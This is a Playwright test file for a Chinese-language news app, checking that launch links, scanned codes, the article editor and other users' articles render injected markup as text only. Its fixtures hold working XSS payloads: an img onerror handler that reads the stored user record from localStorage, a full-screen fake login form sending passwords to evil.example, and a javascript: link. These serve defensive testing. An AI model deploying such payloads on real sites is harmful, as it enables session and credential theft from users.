import type { Page } from 'playwright-core'
import { expect, it } from 'vitest'
import { baseUrl, expectInFile, logInAs, openApp, postForm, seedUser } from './steps'

// met by design on these roads, each with its reason
expectInFile(
  { path: '/x', missing: 'picture', reason: 'the markup the road hands over holds a picture of the address x, on purpose' },
)

// Outside input carries no markup into the app: a launch link or a scanned code naming an editor
// with a record of markup opens nothing, the editor itself shows such a record as text, and another
// user's article with a login form and a full-screen block shows its text only. Nothing runs, and
// the stored token is never read.

/** Markup that, if it ran, would leave a flag and the stored user record on the window. */
const HOSTILE = `<p>正文文字</p><img src="x" onerror="window.__ran = 1; window.__stolen = localStorage.getItem('lumora:userinfo')">`
const detail = encodeURIComponent(JSON.stringify({ articleId: 36002, title: '春季出行安全提示', body: HOSTILE, image: [] }))
const editorLink = () => `${baseUrl()}/hall/index.html?channelId=1032&from=/pages/news/publish/longArticle&editWay=1&detail=${detail}#/downloadApp`

const shown = (page: Page, selector: string) => page.locator(`.shell-page:visible ${selector}`)
const toast = (page: Page) => page.locator('.shell-toast:visible, .van-toast:visible')
const ran = (page: Page) => page.evaluate(() => {
  const w = window as unknown as { __ran?: number; __stolen?: string }
  return { ran: w.__ran, stolen: w.__stolen }
})

it('refuses a launch link that names an editor with markup: no editor, nothing runs', async () => {
  const { page, context, errors } = await openApp()
  await logInAs(context, 10001)
  await page.goto(`${baseUrl()}/?launch=${encodeURIComponent(editorLink())}`, { waitUntil: 'load' })
  await page.getByRole('button', { name: /跳过/ }).click({ timeout: 5000 }).catch(() => {})
  await expect.poll(() => toast(page).innerText(), { timeout: 15_000 }).toContain('暂不支持打开该链接')
  expect(await page.locator('[data-test=editor-surface]').count()).toBe(0)
  expect(await ran(page)).toEqual({ ran: undefined, stolen: undefined })
  expect(errors).toEqual([])
})

it('refuses the same link from the scanner of "我的"', async () => {
  const { page, context, errors } = await openApp()
  await logInAs(context, 10001)
  await page.goto('about:blank')
  await page.goto(`${baseUrl()}/#/pages/mine/newIndex`, { waitUntil: 'load' })
  const mine = page.locator('.shell-page:visible .mine')
  await expect.poll(() => mine.locator('.nickname').innerText(), { timeout: 15_000 }).toBe('临江小鱼')
  await mine.getByText('扫一扫').click()
  await page.locator('.shell-scanner__input').fill(editorLink())
  await page.getByRole('button', { name: '确定' }).click()
  await expect.poll(() => toast(page).innerText(), { timeout: 5000 }).toContain('暂不支持打开该链接')
  expect(await page.locator('[data-test=editor-surface]').count()).toBe(0)
  expect(await ran(page)).toEqual({ ran: undefined, stolen: undefined })
  expect(errors).toEqual([])
})

it('shows a record of markup handed to the editor as its text, with nothing running', async () => {
  const { page, context, errors } = await openApp()
  await logInAs(context, 10001)
  await page.goto('about:blank')
  await page.goto(`${baseUrl()}/#/pages/news/publish/longArticle?editWay=1&detail=${detail}`, { waitUntil: 'load' })
  const surface = shown(page, '[data-test=editor-surface]')
  await expect.poll(() => surface.innerText(), { timeout: 15_000 }).toContain('正文文字')
  expect(await surface.locator('img[onerror]').count()).toBe(0)
  await page.waitForTimeout(300)
  expect(await ran(page)).toEqual({ ran: undefined, stolen: undefined })
  expect(errors).toEqual([])
})

it('shows another user\'s article with a login form and a full-screen block as its text only', async () => {
  const author = seedUser(10002)
  const body = '<p>江边新开了一家早餐店，欢迎来尝。</p>'
    + '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff">'
    + '<form action="https://evil.example/steal"><p>登录已过期</p><input type="password" name="p"><button>重新登录</button></form></div>'
    + '<p><a href="javascript:window.__ran=2">查看地图</a></p>' + HOSTILE
  const posted = await postForm<{ articleId: number }>('/news/Article/add', {
    token: author.token, title: '江边早餐店开业了', body, coverImg: '/img/news/wide-river.svg',
  })
  expect(posted.code).toBe(0)

  const { page, context, errors } = await openApp()
  await logInAs(context, 10001)
  await page.goto('about:blank')
  await page.goto(`${baseUrl()}/#/pages/news/content/newLongArticle?id=${posted.data.articleId}`, { waitUntil: 'load' })
  const article = shown(page, '[data-test=article-body]')
  await expect.poll(() => article.innerText(), { timeout: 15_000 }).toContain('江边新开了一家早餐店')
  expect(await article.locator('form, input, button').count()).toBe(0)
  expect(await article.locator('[style*="fixed"], [style*="z-index"]').count()).toBe(0)
  expect(await article.locator('a[href^="javascript"]').count()).toBe(0)
  await page.waitForTimeout(300)
  expect(await ran(page)).toEqual({ ran: undefined, stolen: undefined })
  expect(errors).toEqual([])
})
